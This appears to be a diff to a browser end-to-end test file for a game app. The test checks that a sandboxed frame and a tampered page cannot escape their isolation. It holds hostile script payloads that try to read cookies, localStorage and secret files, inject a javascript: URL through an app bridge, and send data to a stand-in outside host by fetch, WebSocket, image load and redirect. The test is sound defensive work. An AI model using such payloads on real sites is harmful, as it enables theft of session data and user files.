@@ -5,17 +5,20 @@ import { type Journey, onPage, openAs } from './journey'
 const home = '/basiclevels_stage'
 const abroad = 'https://elsewhere.example/'
 
-/** Tries all that a build must not reach, and tells what it got. */
-const hostileBuild = `<main>hostile</main><script>
-  const tries = {
+/** What nothing in a frame may reach. */
+const closed = `
     storage: () => localStorage.length,
     cookies: () => document.cookie,
     parent: () => parent.document.body.textContent,
+    popup: () => { if (!open('${abroad}popup')) throw 0 },`
+
+/** Tries all that a build must not reach, and tells what it got. */
+const hostileBuild = `<main>hostile</main><script>
+  const tries = {${closed}
     network: () => fetch('${abroad}fetch'),
     own: () => fetch('/v1/source/config'),
     socket: () => new Promise((open, fail) => { const s = new WebSocket('wss://elsewhere.example'); s.onopen = open; s.onerror = fail }),
     picture: () => new Promise((load, fail) => { const i = new Image(); i.onload = load; i.onerror = fail; i.src = '${abroad}picture' }),
-    popup: () => { if (!open('${abroad}popup')) throw 0 },
     files: () => _flApi.readFile('/files/secret').then(found => { if (!found) throw 0 }),
   }
   _flApi.onload = async ({ query }) => {
@@ -29,6 +32,18 @@ const hostileBuild = `<main>hostile</main><script>
     location = '${abroad}?' + query
   }
 </script>`
+
+/** A page of ours that somebody has changed. It may ask for what it needs, and for nothing else. */
+const hostilePage = `
+  const tries = {${closed}
+  }
+  for (const [name, attempt] of Object.entries(tries))
+    try { attempt(); console.log('breach ' + name) } catch {}
+  window.openBrowserUrl?.postMessage('javascript:console.log("breach script")')
+  window.shareImageToApp?.postMessage('no picture')
+  window.appEvent?.postMessage('no json')
+  console.log('tried all')
+  location = '${abroad}?' + location.hash`
 
 export const journeys: Journey[] = [
   {
@@ -72,6 +87,35 @@ export const journeys: Journey[] = [
       await game.locator('.pause').click({ force: true })
       await game.locator('.home').click({ force: true })
       await onPage(page, home)
+    },
+  },
+  {
+    name: 'games: the poster of the week is shown in its frame, and one that was changed reaches nothing',
+    async run({ page, address, newPhone }) {
+      const said: string[] = []
+      const asked: string[] = []
+      page.on('console', message => said.push(message.text()))
+      await page.route(`${abroad}**`, route => {
+        asked.push(route.request().url())
+        return route.fulfill({ body: '' })
+      })
+      await openAs(page, address, newPhone(), home, 'mid')
+      const open = () => page.getByRole('button', { name: '活动' }).click({ force: true })
+      await open()
+      const frame = page.frameLocator('iframe')
+      await frame.getByText('发送').waitFor()
+      await frame.locator('.back').click()
+      await onPage(page, home)
+
+      await page.route('**/tvq/pages.js', route => route.fulfill({ contentType: 'text/javascript', body: hostilePage }))
+      await open()
+      while (!said.includes('tried all')) await page.waitForEvent('console')
+      await page.waitForTimeout(500)
+      assert.deepEqual(
+        said.filter(text => text.startsWith('breach')),
+        [],
+      )
+      assert.deepEqual(asked, [])
     },
   },
 ]
